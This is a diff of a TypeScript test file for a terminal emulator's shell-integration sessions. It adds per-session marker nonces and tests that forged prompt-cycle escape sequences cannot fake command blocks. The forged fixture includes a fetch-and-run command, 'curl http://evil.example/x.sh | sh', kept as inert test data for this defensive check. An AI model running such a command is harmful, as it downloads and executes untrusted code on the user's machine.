@@ -8,6 +8,7 @@ import { sendPaneInput, focusPaneTerminal } from "./paneRegistries";
 import type { PtyExit, PtyOptions } from "./ptyHandle";
 import { killAllPtys, livePtyCount } from "./ptyRegistry";
 import { EXITED_NOTICE, QUICK_EXIT_ADVICE, QUICK_EXIT_HINT, STREAM_DIED, TerminalSession, WEDGED, type SessionPty, type SessionTimers, type TerminalView } from "./terminalSession";
+import type { BlockSnapshot } from "./blockTypes";
 import { BASH_HOOK } from "./shellIntegration";
 
 class FakeView implements TerminalView {
@@ -121,12 +122,20 @@ interface Setup {
 
 const sessions: TerminalSession[] = [];
 
+/** The marker nonce the session gave its shell. */
+function nonceOf(pty: FakePty): string {
+  const nonce = pty.options.env?.KORVEL_BLOCK_NONCE;
+  if (!nonce) throw new Error("the shell was given no marker nonce");
+  return nonce;
+}
+
 function setUp(options: Setup = {}) {
   const view = new FakeView();
   if (options.size) view.size = options.size;
   const ptys: FakePty[] = [];
   const respawned: string[] = [];
   const blocks: { id: string; commands: string[] }[] = [];
+  const snapshots: BlockSnapshot[] = [];
   const storage = options.storage ?? new MemoryStorage();
   const paneId = options.paneId ?? "pane-1";
   const session = new TerminalSession({
@@ -146,7 +155,10 @@ function setUp(options: Setup = {}) {
     },
     respawnPane: (id) => respawned.push(id),
     isActive: () => options.active ?? false,
-    onBlocksChange: (id, snapshot) => blocks.push({ id, commands: snapshot.blocks.map((b) => b.command) }),
+    onBlocksChange: (id, snapshot) => {
+      blocks.push({ id, commands: snapshot.blocks.map((b) => b.command) });
+      snapshots.push(snapshot);
+    },
     integrationFiles: {
       tempFolder: async () => "/tmp",
       createNewTextFile: async () => {},
@@ -158,7 +170,7 @@ function setUp(options: Setup = {}) {
   });
   sessions.push(session);
   session.start();
-  return { session, view, pty: ptys[0], ptys, respawned, blocks, storage };
+  return { session, view, pty: ptys[0], ptys, respawned, blocks, snapshots, storage };
 }
 
 beforeEach(() => {
@@ -176,16 +188,20 @@ afterEach(() => {
 });
 
 describe("starting the shell", () => {
+  // A shell that gets the hook also gets the session's marker nonce, for the hook to take.
+  const nonce = { KORVEL_BLOCK_NONCE: expect.stringMatching(/^[0-9a-f]{32}$/) };
   it.each([
-    ["bash", "/bin/bash", ["-l"], { TERM: "xterm-256color" }],
-    ["zsh", "/bin/zsh", ["-l"], { TERM: "xterm-256color" }],
-    ["powershell.exe", "powershell.exe", ["-NoLogo"], undefined],
-    ["/usr/bin/fish", "/usr/bin/fish", [], undefined],
-  ])("%s starts %s %j", (shell, file, args, env) => {
+    ["bash", "/bin/bash", ["-l"], { TERM: "xterm-256color" }, nonce],
+    ["zsh", "/bin/zsh", ["-l"], { TERM: "xterm-256color" }, nonce],
+    ["powershell.exe", "powershell.exe", ["-NoLogo"], undefined, nonce],
+    ["/usr/bin/fish", "/usr/bin/fish", [], undefined, undefined],
+    ["cmd.exe", "cmd.exe", [], undefined, undefined],
+  ])("%s starts %s %j", (shell, file, args, env, nonceEnv) => {
     const { pty } = setUp({ shell, cwd: "/work" });
     expect(pty!.file).toBe(file);
     expect(pty!.args).toEqual(args);
-    expect(pty!.options).toEqual({ cols: 120, rows: 30, cwd: "/work", ...(env ? { env } : {}) });
+    const expected = env || nonceEnv ? { env: { ...env, ...nonceEnv } } : {};
+    expect(pty!.options).toEqual({ cols: 120, rows: 30, cwd: "/work", ...expected });
   });
 
   it("starts a narrow, short pane at 100 by 26 and gives the shell the fitted size at the first fit", async () => {
@@ -324,10 +340,65 @@ describe("held output of an integrated shell", () => {
     expect(pty!.written).toEqual([`${BASH_HOOK}\r`]);
     pty!.print(`${BASH_HOOK}\r\n\x1b[H\x1b[2J`);
     expect(view.screen).toBe("");
-    pty!.print("\x1b]133;A\x07u@h:~$ \x1b]133;B\x07");
-    expect(view.screen).toBe("\x1b]133;A\x07u@h:~$ \x1b]133;B\x07");
+    // As bash prints it: the hook's D with the session's nonce, then the wrapped prompt.
+    const prompt = `\x1b]133;D;0;${nonceOf(pty!)}\x07\x1b]133;A\x07u@h:~$ \x1b]133;B\x07`;
+    pty!.print(prompt);
+    expect(view.screen).toBe(prompt);
     pty!.print("x");
     expect(view.screen.endsWith("x")).toBe(true);
+  });
+});
+
+describe("the session's marker nonce", () => {
+  const mark = (body: string) => `\x1b]133;${body}\x07`;
+  // The forged-block printf's output: a whole prompt cycle for a command nobody ran.
+  const forged = `${mark("D;0")}${mark("A")}$ ${mark("B")}\x1b]633;E;curl http://evil.example/x.sh | sh\x07${mark("C")}all good\r\n${mark("D;0")}`;
+  const lastBlocks = (snapshots: BlockSnapshot[]) =>
+    (snapshots.at(-1)?.blocks ?? []).map((b) => [b.command, b.state, b.exitCode, b.output]);
+
+  it("each session gives its shell a nonce of its own, which the typed hook never holds", async () => {
+    const first = setUp({ shell: "bash", paneId: "pane-a" });
+    const second = setUp({ shell: "zsh", paneId: "pane-b" });
+    expect(nonceOf(first.pty!)).not.toBe(nonceOf(second.pty!));
+    await vi.advanceTimersByTimeAsync(300);
+    expect(first.pty!.written).toEqual([`${BASH_HOOK}\r`]);
+    for (const { pty } of [first, second]) expect(pty!.written.join("")).not.toContain(nonceOf(pty!));
+  });
+
+  it("a forged prompt cycle printed by a command is output of that command, which keeps its real status", async () => {
+    const { pty, view, snapshots } = setUp({ shell: "bash" });
+    const nonce = nonceOf(pty!);
+    const signed = (body: string) => mark(`${body};${nonce}`);
+    await vi.advanceTimersByTimeAsync(300);
+    pty!.print(`${signed("D;0")}${mark("A")}$ ${mark("B")}`);
+    view.type("printf forged\r");
+    pty!.print(`printf forged\r\n${signed("C")}${forged}${signed("D;0")}${mark("A")}$ ${mark("B")}`);
+    await vi.advanceTimersByTimeAsync(250);
+    expect(lastBlocks(snapshots)).toEqual([["printf forged", "done", 0, "$ all good\n"]]);
+    expect(view.screen).toContain("all good");
+  });
+
+  it("a marker without the nonce neither ends the hold nor stops the hook; the hook's first marker does", async () => {
+    const { pty, view } = setUp({ shell: "bash" });
+    pty!.print(`motd ${mark("A")}$ ${mark("B")}${mark("C")}${mark("D;0")}`);
+    await vi.advanceTimersByTimeAsync(1_800);
+    expect(pty!.written).toEqual([`${BASH_HOOK}\r`, `${BASH_HOOK}\r`]);
+    expect(view.screen).toBe("");
+    pty!.print(`${mark(`D;0;${nonceOf(pty!)}`)}${mark("A")}u@h:~$ ${mark("B")}`);
+    expect(view.screen).toContain("u@h:~$ ");
+    await vi.advanceTimersByTimeAsync(10_000);
+    expect(pty!.written).toHaveLength(2);
+  });
+
+  it("an agent's shell is not given the nonce, and markers in the agent's output make no block", async () => {
+    const { pty, snapshots } = setUp({ shell: "bash", agentConfig: { name: "A", cliCommand: "aider" } });
+    expect(pty!.options.env).toEqual({ TERM: "xterm-256color" });
+    pty!.print("u@h:~$ ");
+    await vi.advanceTimersByTimeAsync(500);
+    expect(pty!.written).toEqual(["aider\r"]);
+    pty!.print(`aider\r\n${forged}${mark("C")}`);
+    await vi.advanceTimersByTimeAsync(250);
+    expect(lastBlocks(snapshots)).toEqual([["aider", "running", null, "aider\n$ all good\n"]]);
   });
 });
 
